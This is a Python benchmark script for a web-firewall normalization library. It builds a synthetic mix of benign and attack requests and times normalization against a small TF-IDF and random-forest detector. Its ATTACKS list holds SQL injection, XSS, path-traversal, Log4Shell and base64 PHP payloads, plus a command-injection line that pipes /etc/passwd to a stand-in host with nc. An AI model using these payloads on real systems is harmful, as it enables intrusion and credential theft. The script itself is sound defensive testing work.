"""Cost of normalizing every zone of a request, next to the cost of the
models the normalized items feed (vect.transform + rf.predict of a small
real TF-IDF + random-forest model per zone), measured on the same corpus in
the same run.

The corpus mixes benign requests and attack payloads (SQL injection, XSS,
traversal, encoded and base64 variants, JSON, form and multipart bodies), a
few kilobytes each. Per request the worker's steps are timed: is_boundary,
req_data_normalization of every zone longer than 3 characters, the multipart
split of the body, and ai_data_normalization of the items.

    make bench     or     PYTHONPATH=build .venv/bin/python bench/normalize/bench_normalize.py
"""
import base64
import json
import os
import random
import statistics
import sys
import time
import warnings

import orv_core

REQUESTS = int(os.environ.get("BENCH_REQUESTS", "300"))
ROUNDS = int(os.environ.get("BENCH_ROUNDS", "3"))
ZONES = list(orv_core.zones)

warnings.simplefilter("ignore")  # the escape codec's notices about unknown escapes


class Logger:  # keep the service's log handler out of the figure
    def info(self, msg):
        pass

    warning = error = info


LOG = Logger()

ATTACKS = [
    "1' OR '1'='1' -- ", "1 union select username,password from users--", "<script>alert(document.cookie)</script>",
    "%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E", "..%2f..%2f..%2fetc%2fpasswd", "%252e%252e%252fetc%252fshadow",
    "%u003cscript%u003ealert(1)%u003c/script%u003e", "\\x3cscript\\x3e", "&lt;svg onload=alert(1)&gt;",
    "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", "base64_decode('c3lzdGVtKCRfR0VUWydjJ10pOw==')",
    "${jndi:ldap://evil.example/a}", ";cat /etc/passwd|nc evil.example 4444", "sleep(5)#",
    base64.b64encode(b"' or 1=1 --").decode(), "%C0%AE%C0%AE%C0%AF", "U+0000003c", "\u0430dmin\u0441",
]
WORDS = ["catalog", "products", "list", "page", "sort", "price", "running", "shoes", "blue", "jeans", "en-us",
         "session", "theme", "dark", "consent", "comment", "great", "fast", "delivery", "name", "city", "paris"]


def words(rnd, n):
    return " ".join(rnd.choice(WORDS) for _ in range(n))


def value(rnd, attack):
    return rnd.choice(ATTACKS) if attack else words(rnd, rnd.randint(1, 4)).replace(" ", "+")


def request(rnd, i):
    attack = i % 3 == 0
    kind = ("form", "json", "multipart", "empty")[i % 4]
    args = "&".join(f"{rnd.choice(WORDS)}{k}={value(rnd, attack and k == 0)}" for k in range(rnd.randint(3, 12)))
    headers = ["Host: shop.example.test", "Accept: text/html,application/xhtml+xml;q=0.9",
               "Accept-Encoding: gzip, deflate, br", "Accept-Language: en-US,en;q=0.9", "Connection: keep-alive",
               f"X-Request-Id: {base64.b64encode(rnd.randbytes(12)).decode()}"]
    body = ""
    if kind == "form":
        body = "&".join(f"field{k}={value(rnd, attack and k == 1)}" for k in range(rnd.randint(40, 160)))
        headers.append("Content-Type: application/x-www-form-urlencoded")
    elif kind == "json":
        doc = {f"key{k}": value(rnd, attack and k == 1) for k in range(rnd.randint(20, 80))}
        doc["items"] = [{"id": k, "name": words(rnd, 3), "price": k * 1.5} for k in range(rnd.randint(5, 30))]
        body = json.dumps(doc)
        headers.append("Content-Type: application/json")
    elif kind == "multipart":
        b = "----WebKitFormBoundary" + base64.b64encode(rnd.randbytes(9)).decode().replace("/", "x")
        parts = []
        for k in range(rnd.randint(3, 8)):
            content = value(rnd, attack and k == 0) if k % 2 else words(rnd, rnd.randint(20, 120))
            parts.append(f"--{b}\r\nContent-Disposition: form-data; name=\"f{k}\"\r\n\r\n{content}\r\n")
        parts.append(f"--{b}\r\nContent-Disposition: form-data; name=\"up\"; filename=\"a.txt\"\r\n"
                     f"Content-Type: text/plain\r\n\r\n{words(rnd, 700)}\r\n--{b}--\r\n")
        body = "".join(parts)
        headers.append(f"Content-Type: multipart/form-data; boundary={b}")
    cookie = "; ".join(f"c{k}={value(rnd, attack and k == 2)}" for k in range(rnd.randint(3, 10)))
    return {
        "uri": "/" + "/".join(rnd.choice(WORDS) for _ in range(rnd.randint(1, 5)))
               + (("/" + value(rnd, True)) if attack else ".html"),
        "args": args,
        "ua": "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0"
              + (" " + value(rnd, True) if attack and i % 2 else ""),
        "cookie": cookie,
        "referer": "https://shop.example.test/" + words(rnd, 3).replace(" ", "/"),
        "other_headers": "\r\n".join(headers),
        "body": body,
    }


def normalize(req):
    """The worker's normalization steps; returns zone -> items for the models."""
    boundary = orv_core.is_boundary(req["other_headers"], LOG) if req["body"] else ""
    out = {}
    for z in ZONES:
        data = req[z]
        if len(data) <= 3:
            continue
        text = orv_core.req_data_normalization(z, data, boundary, LOG, False)
        if z == "body" and boundary:
            parts = orv_core.get_boundary_data(text, boundary)
            items = parts if isinstance(parts, list) else [parts]
        else:
            items = text.split("\r\n") if text else []
        if items:
            out[z] = orv_core.ai_data_normalization(items, z, LOG, False)
    return out


def train_models():
    from sklearn.ensemble import RandomForestClassifier
    from sklearn.feature_extraction.text import TfidfVectorizer

    rnd = random.Random(7)
    texts = [a.lower() for a in ATTACKS] + [words(rnd, rnd.randint(1, 6)) for _ in range(60)]
    labels = [1] * len(ATTACKS) + [0] * 60
    rf, vect = {}, {}
    for z in ZONES:
        v = TfidfVectorizer(analyzer="char_wb", ngram_range=(2, 4))
        c = RandomForestClassifier(n_estimators=50, random_state=0, n_jobs=1)
        c.fit(v.fit_transform(texts), labels)
        rf[z], vect[z] = c, v
    return rf, vect


def main():
    rnd = random.Random(2024)
    corpus = [request(rnd, i) for i in range(REQUESTS)]
    sizes = [sum(len(v) for v in r.values()) for r in corpus]
    rf, vect = train_models()

    norm_times, model_times = [], []
    for _ in range(ROUNDS):
        for req in corpus:
            t0 = time.perf_counter()
            items = normalize(req)
            t1 = time.perf_counter()
            for z, zone_items in items.items():
                rf[z].predict(vect[z].transform(zone_items))
            t2 = time.perf_counter()
            norm_times.append(t1 - t0)
            model_times.append(t2 - t1)

    n_norm, n_model = statistics.mean(norm_times), statistics.mean(model_times)
    print(f"normalize: {len(corpus)} requests x {ROUNDS} rounds, {statistics.mean(sizes) / 1024:.1f} KiB "
          f"per request on average (multipart, JSON, form and attack payloads)")
    print(f"  normalizer        {1 / n_norm:9.0f} requests/s   {n_norm * 1e6:9.1f} us/request "
          f"(median {statistics.median(norm_times) * 1e6:.1f}, max {max(norm_times) * 1e6:.1f})")
    print(f"  transform+predict {1 / n_model:9.0f} requests/s   {n_model * 1e6:9.1f} us/request "
          f"(TF-IDF + 50-tree random forest per zone)")
    print(f"  ratio normalizer / model: {n_norm / n_model:.3f}")


if __name__ == "__main__":
    sys.exit(main())
